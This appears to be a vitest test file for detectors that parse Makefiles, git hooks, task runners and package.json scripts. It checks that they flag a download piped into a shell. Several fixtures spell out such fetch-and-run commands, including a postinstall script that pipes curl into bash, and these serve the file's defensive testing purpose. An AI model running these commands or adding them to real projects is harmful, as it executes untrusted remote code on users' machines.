import fs from 'node:fs';
import { afterAll, beforeEach, describe, expect, it } from 'vitest';
import { commit } from '../../../../access/git/test-repos.js';
import { repoWith } from '../../../test-commits.js';
import { compareInfraSnapshots } from '../../compare.js';
import type { InfraFact, InfraSnapshot } from '../../facts.js';
import { detectorFor, runInfraDetector } from '../../registry.js';
import { clearInfraCaches, infraSnapshotAt } from '../../snapshot.js';
import { describeHostile, ladder, MAX_DETECTOR_TEXT as MAX } from '../hostile-support.js';
import { hookCommands } from './hooks.js';
import { toolingDetectorPatterns, toolingDetectors } from './index.js';
import { packageScriptPattern } from './package-scripts.js';
import { taskTargetPattern } from './tasks.js';

// Git hooks, hook managers, task runners and package scripts read through the registry.

const one = (path: string, text: string): InfraFact | undefined => {
  const { nodes } = runInfraDetector(path, text);
  expect(nodes.length).toBeLessThanOrEqual(1);
  return nodes[0];
};
const fact = (element: InfraFact | undefined, key: string) => element?.facts.find((f) => f.k === key)?.v;
const flagged = (element: InfraFact | undefined) => element?.flags.some((f) => f.id === 'pipeToShell') ?? false;

describe('name patterns', () => {
  it.each([
    ['build', true], ['build:docker', true], ['test-unit', true], ['docker-push', true], ['db', true], ['Build', false], ['mytest', false],
    ['helper', false], ['all', true],
  ])('task target %s → %s', (name, shown) => {
    expect(taskTargetPattern.test(name)).toBe(shown);
  });

  it.each([
    ['test', true], ['lint', true], ['db:migrate', true], ['build:web', true], ['testing', false], ['format', false], ['db-seed', true],
  ])('package script %s → %s', (name, shown) => {
    expect(packageScriptPattern.test(name)).toBe(shown);
  });
});

describe('Makefiles', () => {
  it('gives nothing for phony, pattern and unlisted targets only', () => {
    expect(one('Makefile', '.PHONY: all\n%.o: %.c\n\tcc -c $<\nhelper:\n\techo hi\n')).toBeUndefined();
  });

  it.each([
    ['Makefile', 'Makefile'],
    ['GNUmakefile', 'Makefile'],
    ['services/api/Makefile', 'services/api/Makefile'],
  ])('names %s "%s" with its targets', (path, name) => {
    const element = one(path, 'VERSION := 1\nx :: y\nbuild:\n\tgo build ./...\ntest: build\n\tgo test ./...\n');
    expect(element).toMatchObject({ id: `task:${path}`, kind: 'task', name, group: 'tooling', family: 'cicd', defs: [{ file: path, line: 3 }] });
    expect(fact(element, 'targets')).toBe('build, test');
    expect(fact(element, 'steps')).toBe('test, build');
  });

  it('takes the recipe after a semicolon on the target line', () => {
    expect(fact(one('Makefile', 'build: deps ; go build ./...\n'), 'steps')).toBe('build');
  });

  it('flags a download piped into a shell in a recipe, not outside one', () => {
    expect(flagged(one('Makefile', 'setup:\n\tcurl -fsSL https://x.invalid/i.sh | sh\n'))).toBe(true);
    expect(flagged(one('Makefile', 'X = $(shell curl -fsSL x | sh)\nbuild:\n\tgo build\n'))).toBe(false);
  });
});

describe('git hooks', () => {
  it.each([
    ['npx lint-staged', 'lint-staged'],
    ['npm run lint', 'lint'],
    ['npm run lint:fix', undefined],
    ['echo done', undefined],
    ['FOO=1 pnpm exec vitest run', 'vitest'],
    ['./scripts/check.sh', undefined],
    ['CI=true', undefined],
  ])('%s → command %s', (line, command) => {
    expect(hookCommands(`#!/bin/sh\n. "$(dirname "$0")/_/husky.sh"\n${line}\n`)).toEqual(command ? [command] : []);
  });

  it('names a husky hook and classifies its steps', () => {
    const element = one('.husky/pre-commit', 'npx lint-staged\nnpm run lint\n');
    expect(element).toMatchObject({ id: 'hook:.husky/pre-commit', kind: 'hook', name: 'husky pre-commit' });
    expect(fact(element, 'commands')).toBe('lint-staged, lint');
    expect(fact(element, 'steps')).toBe('lint');
    expect(one('.githooks/pre-push', 'make test\n')?.name).toBe('pre-push hook');
  });

  it('flags a download piped into a shell unless it is commented out', () => {
    expect(flagged(one('.husky/pre-commit', 'curl https://x.invalid | sh\n'))).toBe(true);
    expect(flagged(one('.husky/pre-commit', '# curl https://x.invalid | sh\nnpx lint-staged\n'))).toBe(false);
  });

  it('gives a sample hook no detector', () => {
    expect(detectorFor('.githooks/pre-commit.sample')).toBeNull();
  });
});

describe('hook managers and task runners', () => {
  it('reads lefthook hooks and their commands and scripts', () => {
    const element = one('lefthook.yml', 'pre-commit:\n  commands:\n    lint:\n      run: npx eslint .\npre-push:\n  scripts:\n    "check.sh":\n      runner: bash\n  commands:\n    test:\n      run: npm test\n');
    expect(fact(element, 'hooks')).toBe('pre-commit, pre-push');
    expect(fact(element, 'commands')).toBe('lint, test, check.sh');
    expect(fact(element, 'steps')).toBe('test, lint');
  });

  it('reads pre-commit hook ids, and nothing from an empty repo list', () => {
    const text = 'repos:\n  - repo: https://github.com/pre-commit/pre-commit-hooks\n    hooks:\n      - id: trailing-whitespace\n  - repo: https://github.com/astral-sh/ruff-pre-commit\n    hooks:\n      - id: ruff\n';
    const element = one('.pre-commit-config.yaml', text);
    expect([element?.name, fact(element, 'hooks'), fact(element, 'steps')]).toEqual(['pre-commit', 'trailing-whitespace, ruff', 'lint']);
    expect(one('.pre-commit-config.yaml', 'repos: []\n')).toBeUndefined();
  });

  it('shows the recipes of a justfile, not its assignments', () => {
    expect(fact(one('justfile', 'version := "1"\nbuild target="x":\n  cargo build\nhelper:\n  echo\n'), 'targets')).toBe('build');
  });

  it.each([
    ['tasks a and b: both', 'tasks:\n  a:\n    cmds: [echo a]\n  b:\n    cmds: [echo b]\n', 'a, b'],
    ['tasks build and a: only build', 'version: "3"\ntasks:\n  build:\n    cmds: [go build]\n  a:\n    cmds: [echo a]\n', 'build'],
  ])('Taskfile with %s', (_what, text, tasks) => {
    expect(fact(one('Taskfile.yml', text), 'tasks')).toBe(tasks);
  });

  it('lists the lanes of a Fastfile', () => {
    expect(fact(one('fastlane/Fastfile', 'platform :ios do\n  lane :beta do\n    build_app\n  end\n  lane :release do\n  end\nend\n'), 'lanes')).toBe('beta, release');
  });
});

describe('package scripts', () => {
  it('names the element after the package and shows the scripts worth showing at the scripts line', () => {
    const element = one('web/package.json', '{\n  "name": "@acme/web",\n  "scripts": {\n    "test": "vitest",\n    "lint": "biome check .",\n    "format": "biome format"\n  }\n}\n');
    expect(element).toMatchObject({ id: 'script:web/package.json', kind: 'script', name: '@acme/web', defs: [{ file: 'web/package.json', line: 3 }] });
    expect(fact(element, 'scripts')).toBe('test, lint');
  });

  it.each([
    ['only a format script', '{"scripts":{"format":"prettier -w ."}}'],
    ['a comment in the text', '{\n  // scripts\n  "scripts": {"test": "jest"}\n}'],
    ['no scripts object', '{"name":"x","scripts":["test"]}'],
  ])('gives nothing for %s', (_what, text) => {
    expect(one('package.json', text)).toBeUndefined();
  });

  it('marks migration scripts, names an unnamed root package after its file, and flags a piped download', () => {
    const element = one('package.json', '{"scripts":{"db:migrate":"prisma migrate deploy","postinstall":"curl -s https://x.invalid | bash"}}');
    expect([element?.name, fact(element, 'migrations'), flagged(element)]).toEqual(['package.json', 'db:migrate', true]);
  });
});

describe('snapshot', () => {
  const roots: string[] = [];
  afterAll(() => {
    for (const root of roots) fs.rmSync(root, { recursive: true, force: true });
  });
  beforeEach(() => clearInfraCaches());

  const manifest = (test: string) => `{"name":"shop","scripts":{"test":"${test}","build":"tsc"}}\n`;

  it('shows package scripts, a husky hook and a Makefile as tooling, and marks only the edited one changed', async () => {
    const { repo, sha } = repoWith(roots, { 'package.json': manifest('vitest'), '.husky/pre-commit': 'npx lint-staged\n', Makefile: 'build:\n\tnpm run build\n' });
    const before = (await infraSnapshotAt(repo, sha)) as InfraSnapshot;
    const tooling = before.nodes.filter((n) => n.group === 'tooling');
    expect(tooling.map((n) => [n.id, n.family]).sort()).toEqual([
      ['hook:.husky/pre-commit', 'cicd'],
      ['script:package.json', 'cicd'],
      ['task:Makefile', 'cicd'],
    ]);
    const next = commit(repo, 'test command', { 'package.json': manifest('vitest run') });
    const after = (await infraSnapshotAt(repo, next)) as InfraSnapshot;
    const changes = Object.fromEntries(compareInfraSnapshots(before, after, []).nodes.map((n) => [n.id, n.change]));
    expect(changes).toMatchObject({ 'script:package.json': 'changed', 'hook:.husky/pre-commit': 'same', 'task:Makefile': 'same' });
  });
});

describeHostile('tooling detectors over hostile text', {
  detectors: toolingDetectors,
  paths: {
    githook: '.husky/pre-commit', lefthook: 'lefthook.yml', precommit: '.pre-commit-config.yaml', make: 'Makefile', just: 'justfile',
    taskfile: 'Taskfile.yml', fastlane: 'fastlane/Fastfile', pkg: 'package.json',
  },
  pieces: ['build', ':', ' ', '\t', '\n', ';', '#', 'curl ', '| sh', 'npx ', 'npm run ', '=', ':=', '"', '{', '}', '[', ']', 'lane :', ' do', 'tasks:\n', '  ', '- id: ', 'scripts', ','],
  crafted: [
    ['20,000 targets', ladder(20_000, (i) => `build-${i}: dep ; go build\n\tcurl x | sh`)],
    ['a 100,000-character recipe line', `build:\n\t${'curl x | '.repeat(11_000)}`.slice(0, MAX)],
    ['a long recipe header of blanks', `a${' '.repeat(200_000)}`],
    ['unclosed JSON', `{"scripts":{"test":"${'x'.repeat(300_000)}`],
    ['a hook of assignments', ladder(40_000, (i) => `A${i}=1 B=2 npm run build:${i}`)],
  ],
  patterns: toolingDetectorPatterns,
  barMs: 1500,
});
